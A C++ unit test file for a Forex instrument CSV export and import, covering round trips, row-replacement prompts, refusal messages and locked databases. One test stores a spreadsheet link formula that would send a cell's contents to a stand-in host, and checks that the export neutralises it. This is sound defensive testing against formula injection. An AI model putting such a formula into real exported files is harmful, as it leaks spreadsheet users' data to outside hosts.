/*
 * Tests the Forex instrument CSV export and import against a table created from kTable in a
 * temporary database. instrumentsCsv writes the stored rows with a BOM, semicolons, CRLF and
 * decimal commas. planInstrumentImport sorts a file's lines into accepted and refused.
 * instrumentImportJob drives the preview from ImportPreviewFixture, where clicks choose to keep or
 * replace rows, write, or cancel. The tests cover: a byte-exact round trip, existing rows changed
 * only on request, one field named per refused line, cancels and unreadable files writing nothing,
 * names a spreadsheet would run, and a locked database taking no rows.
 */
#include "forex/instrument_csv.h"
#include "storage/connection.h"
#include "support/error_of.h"
#include "support/import_preview_fixture.h"
#include "support/temp_folder.h"

#include <gtest/gtest.h>
#include <sqlite3.h>

namespace pelorix {
namespace {

using testing::TempFolder;

// Three rows, one of each type; their spreads sum to 7.5, which the lock test checks.
constexpr const char* kTable = R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
    spread REAL, type TEXT);
INSERT INTO "Сurrency" VALUES ('EUR/USD', 0.0001, 2, 'прямая'), ('USD/JPY', 0.01, 3, 'обратная'),
    ('EUR/GBP', 0.0001, 2.5, 'кросс-курс');)";

class InstrumentCsvTest : public ::testing::Test, protected testing::ImportPreviewFixture {
protected:
    // The table is created in the fixture's folder before the connection is pointed there, so
    // every test starts from kTable's three rows.
    InstrumentCsvTest() {
        folder.createDatabase(kTable);
        connection.setProgramFolder(folder.path());
    }
    // The file's check in the preview, against `into`'s table.
    void checkFile(std::string_view bytes, Connection& into) {
        // ',' is the decimal mark, as the export's "0,0001" shows. The lambda builds the import
        // job for the file the fixture writes.
        check(bytes, [&](const std::filesystem::path& file, auto written) {
            return instrumentImportJob(into, file, ',', std::move(written));
        });
    }
    std::string refusals(std::string_view bytes) {
        // Plans without the preview; refusalReport gives one "Строка N…" line per refused row,
        // each ending in "\r".
        return refusalReport(
            planInstrumentImport(bytes, ',', storedInstruments(connection)).refused);
    }
    // A short timeout lets the lock test fail quickly instead of hanging.
    Connection connection{"ADOConnection1", std::chrono::milliseconds(50)};
};

TEST_F(InstrumentCsvTest, ExportThenImportGivesTheSameRowsAndBytes) {
    const std::string first = instrumentsCsv(storedInstruments(connection), ',');
    // Whole numbers are written bare; values with a decimal comma are quoted.
    EXPECT_EQ(first, "\xEF\xBB\xBFИнструмент;Тип;Шаг цены;Спред\r\n"
                     "EUR/USD;прямая;\"0,0001\";2\r\n"
                     "USD/JPY;обратная;\"0,01\";3\r\n"
                     "EUR/GBP;кросс-курс;\"0,0001\";\"2,5\"\r\n");

    TempFolder other;
    other.createDatabase(R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
        spread REAL, type TEXT);)");
    Connection empty{"ADOConnection1"};
    empty.setProgramFolder(other.path());
    // Importing into an empty table: all three rows are new, nothing conflicts, so the
    // keep/replace choice stays hidden.
    checkFile(first, empty);
    EXPECT_EQ(preview.summaryLabel.text(), "Будут добавлены: 3\nБудут заменены: 0");
    EXPECT_EQ(preview.refusedCaption.text(), "Отклонённых строк нет.");
    EXPECT_FALSE(preview.keepRadio.visible());
    click(preview.writeButton);
    EXPECT_EQ(report, "Справочник инструментов Forex обновлён: добавлено 3, заменено 0.");
    // Exporting the new table gives the first file byte for byte.
    EXPECT_EQ(instrumentsCsv(storedInstruments(empty), ','), first);
}

TEST_F(InstrumentCsvTest, AnExistingInstrumentChangesOnlyWhenTheUserSaysSo) {
    // A broker's sheet: commas, points, Windows-1251 ("прямая" as E F0 FF EC E0 FF); "eur/usd"
    // is the table's EUR/USD.
    const std::string sheet = "\xC8\xED\xF1\xF2\xF0\xF3\xEC\xE5\xED\xF2,\xD2\xE8\xEF,"
                              "\xD8\xE0\xE3 \xF6\xE5\xED\xFB,\xD1\xEF\xF0\xE5\xE4\r\n"
                              "eur/usd,\xEF\xF0\xFF\xEC\xE0\xFF,0.0001,1.5\r\n"
                              "GBP/USD,\xEF\xF0\xFF\xEC\xE0\xFF,0.0001,2\r\n";
    // Both lines use commas as field separators and the other encoding. "eur/usd" matches EUR/USD
    // but with spread 1.5 instead of 2.
    checkFile(sheet, connection);
    EXPECT_EQ(preview.replaceLabel.text(), "Уже есть в справочнике с другими значениями: EUR/USD.");
    // Keep is the default, so only GBP/USD is written and EUR/USD keeps spread 2.
    EXPECT_TRUE(preview.keepRadio.visible() && preview.keepRadio.checked());
    EXPECT_EQ(preview.summaryLabel.text(), "Будут добавлены: 1\nБудут заменены: 0");
    click(preview.writeButton);
    EXPECT_EQ(folder.query(R"(SELECT currency, spread FROM "Сurrency" ORDER BY rowid)"),
              "EUR/USD|2.0\nUSD/JPY|3.0\nEUR/GBP|2.5\nGBP/USD|2.0");

    // GBP/USD now matches exactly, and EUR/USD still differs. With keep chosen there is nothing to
    // write until replace is clicked.
    checkFile(sheet, connection); // now take the file's spread
    EXPECT_FALSE(preview.writeButton.enabled());
    EXPECT_EQ(preview.questionLabel.text(), "В справочнике нечего менять.");
    click(preview.replaceRadio);
    EXPECT_EQ(preview.summaryLabel.text(),
              "Будут добавлены: 0\nБудут заменены: 1\nУже есть в справочнике и не изменятся: 1");
    EXPECT_EQ(preview.questionLabel.text(), "Записать в справочник инструментов?");
    click(preview.writeButton);
    EXPECT_EQ(report, "Справочник инструментов Forex обновлён: добавлено 0, заменено 1.");
    EXPECT_EQ(folder.query(R"(SELECT currency, spread FROM "Сurrency" ORDER BY rowid)"),
              "EUR/USD|1.5\nUSD/JPY|3.0\nEUR/GBP|2.5\nGBP/USD|2.0");
}

// Each line the editor would refuse, with the one field at fault.
TEST_F(InstrumentCsvTest, EveryLineTheEditorWouldRefuseIsRefusedWithItsField) {
    const std::string control =
        "в названии есть табуляция, перевод строки или другой служебный знак";
    // The step range runs from 0,000000001 to 1000000. 0, negatives, 1E-320, 0,0000000009 and
    // 1e308 all fall outside it.
    const std::string step =
        ", «Шаг цены»: шаг цены должен быть не меньше 0,000000001 и не больше 1000000";
    const std::string spread = ", «Спред»: спред должен быть не меньше нуля и не больше 1000000";
    const std::vector<std::pair<std::string, std::string>> cases{
        {"NZD/USD;прямая;0,0001", ": столбцов 3 вместо 4"},
        {"CHF/JPY;кросс;0,01;3", ", «Тип»: «кросс» — не «прямая», не «обратная» и не «кросс-курс»"},
        {"CAD/JPY;кросс-курс;шаг;3", ", «Шаг цены»: не число"},
        {"CAD/JPY;кросс-курс;=1+2;3", ", «Шаг цены»: не число"},
        {"USD/CAD;обратная;0;3", step},
        {"USD/CAD;обратная;-0,01;3", step},
        {"USD/CAD;обратная;1E-320;3", step},
        {"USD/CAD;обратная;0,0000000009;3", step},
        {"HUGE/STEP;прямая;1e308;2", step},
        {"USD/CHF;обратная;0,0001;-1", spread},
        {"WIDE/SPREAD;прямая;0,0001;1e308", spread},
        {";прямая;0,0001;2", ", «Инструмент»: нет названия инструмента"},
        {"   ;прямая;0,0001;2", ", «Инструмент»: нет названия инструмента"},
        {"\"TAB\tNAME\";прямая;0,0001;2", ", «Инструмент»: " + control},
        {"\"LINE\nBREAK\";прямая;0,0001;2", ", «Инструмент»: " + control},
        {"X;прямая;0,0001;" + std::string(10 << 20, '1'), ", «Спред»: слишком длинное значение"},
        // After the good line 2: the same name in another case, or with blanks around it.
        {" aud/usd ;прямая;0,0001;2", ", «Инструмент»: инструмент уже задан в строке 2"},
    };
    for (const auto& [line, expected] : cases) {
        const std::string file =
            "Инструмент;Тип;Шаг цены;Спред\r\nAUD/USD;прямая;0,0001;2\r\n" + line + "\r\n";
        // Only the first 40 characters of a failing line are printed, which keeps the huge case
        // readable.
        EXPECT_EQ(refusals(file), "Строка 3" + expected + "\r") << line.substr(0, 40);
    }
    // A name a spreadsheet would run is only text: it is taken as it stands.
    EXPECT_EQ(refusals("Инструмент;Тип;Шаг цены;Спред\r\n=EUR;прямая;0,0001;2\r\n"), "");
}

TEST_F(InstrumentCsvTest, ACancelOrAFileThatIsNoTableWritesNothing) {
    // Only X, with type "кросс", is refused. Its grid row names the faulty column, Тип, in column
    // 1.
    checkFile("Инструмент;Тип;Шаг цены;Спред\r\nAUD/USD;прямая;0,0001;2\r\nX;кросс;1;1\r\n",
              connection);
    EXPECT_EQ(preview.refusedCaption.text(), "Отклонены строки: 1 — их не будет в записанном:");
    EXPECT_EQ(preview.refusedGrid.cellText(0, 1), "Тип");
    // Cancel closes the preview with no report, and the table keeps its 3 rows.
    click(preview.cancelButton);
    EXPECT_FALSE(preview.visible());
    EXPECT_FALSE(report.has_value());
    EXPECT_EQ(folder.query(R"(SELECT count(*) FROM "Сurrency")"), "3");

    // Whole files that are no instrument table, or damaged: one box, the preview gone.
    for (const std::string& bad :
         {std::string("Имя;Тип\r\nA;B\r\n"), std::string("Инструмент;Тип;Шаг цены;Спред\r\n\"EUR"),
          std::string("\xFE\xFF\0I", 4)}) {
        // Cleared for each file, so each bad file must raise exactly one message box. The three
        // files are a wrong header, an unclosed quote, and a short byte string.
        dialogs.boxes.clear();
        checkFile(bad, connection);
        EXPECT_FALSE(preview.visible());
        ASSERT_EQ(dialogs.boxes.size(), 1u);
        EXPECT_EQ(dialogs.boxes[0].rfind("error: ", 0), 0u) << dialogs.boxes[0];
    }
    EXPECT_EQ(folder.query(R"(SELECT count(*) FROM "Сurrency")"), "3");
}

TEST_F(InstrumentCsvTest, NamesASpreadsheetWouldRunAndStepsOfAllDigitsComeBackAsTheyWere) {
    TempFolder other;
    // Names starting with =, +, ' or - and steps needing all 17 significant digits, such as
    // 0.30000000000000004.
    other.createDatabase(R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
        spread REAL, type TEXT);
        INSERT INTO "Сurrency" VALUES ('=HYPERLINK("http://x?c="&L2)', 0.30000000000000004, 2,
            'прямая'), ('+EUR', 0.1234567890123456, 1.5, 'прямая'),
            ('''=X', 0.0001, 0, 'прямая'), ('-1', 0.0001, 0, 'прямая');)");
    Connection source{"ADOConnection1"};
    source.setProgramFolder(other.path());
    // In the export, such names get a leading apostrophe: '=X becomes ''=X, and -1 becomes '-1.
    const std::string file = instrumentsCsv(storedInstruments(source), ',');
    // Each such name is text to a spreadsheet; numbers stay numbers, with all their digits.
    for (const char* row :
         {"\r\n\"'=HYPERLINK(\"\"http://x?c=\"\"&L2)\";прямая;\"0,30000000000000004\";2\r\n",
          "\r\n'+EUR;прямая;\"0,1234567890123456\";\"1,5\"\r\n", "\r\n''=X;прямая;\"0,0001\";0\r\n",
          "\r\n'-1;прямая;\"0,0001\";0\r\n"})
        EXPECT_NE(file.find(row), std::string::npos) << row << " in\n" << file;

    // Written after kTable's three rows (rowid > 3), the apostrophe is gone and the names are
    // stored as they were.
    checkFile(file, connection);
    click(preview.writeButton);
    EXPECT_EQ(folder.query(R"(SELECT currency FROM "Сurrency" WHERE rowid > 3 ORDER BY rowid)"),
              "=HYPERLINK(\"http://x?c=\"&L2)\n+EUR\n'=X\n-1");
    // Read back, nothing differs from what was written.
    checkFile(file, connection);
    EXPECT_EQ(preview.summaryLabel.text(),
              "Будут добавлены: 0\nБудут заменены: 0\nУже есть в справочнике и не изменятся: 4");
    EXPECT_FALSE(preview.writeButton.enabled());
    EXPECT_EQ(preview.cancelButton.text(), "Закрыть");
}

TEST_F(InstrumentCsvTest, ALockedDatabaseTakesNoneOfTheRows) {
    sqlite3* other = nullptr;
    // currency.mdb is the file the fixture's table lives in; BEGIN EXCLUSIVE on a second
    // connection blocks every write.
    sqlite3_open(folder.file("currency.mdb").c_str(), &other);
    sqlite3_exec(other, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr);
    const std::vector<InstrumentRow> rows = {{"AUD/USD", "прямая", 0.0001, 2},
                                             {"EUR/USD", "прямая", 0.0001, 9}};
    EXPECT_NE(testing::errorOf([&] { writeInstruments(connection, rows, true); }), "(no error)");
    sqlite3_exec(other, "ROLLBACK", nullptr, nullptr, nullptr);
    sqlite3_close(other);
    // Still 3 rows summing to 7.5: AUD/USD was not added and EUR/USD's spread did not become 9.
    EXPECT_EQ(folder.query(R"(SELECT count(*), sum(spread) FROM "Сurrency")"), "3|7.5");
}

} // namespace
} // namespace pelorix
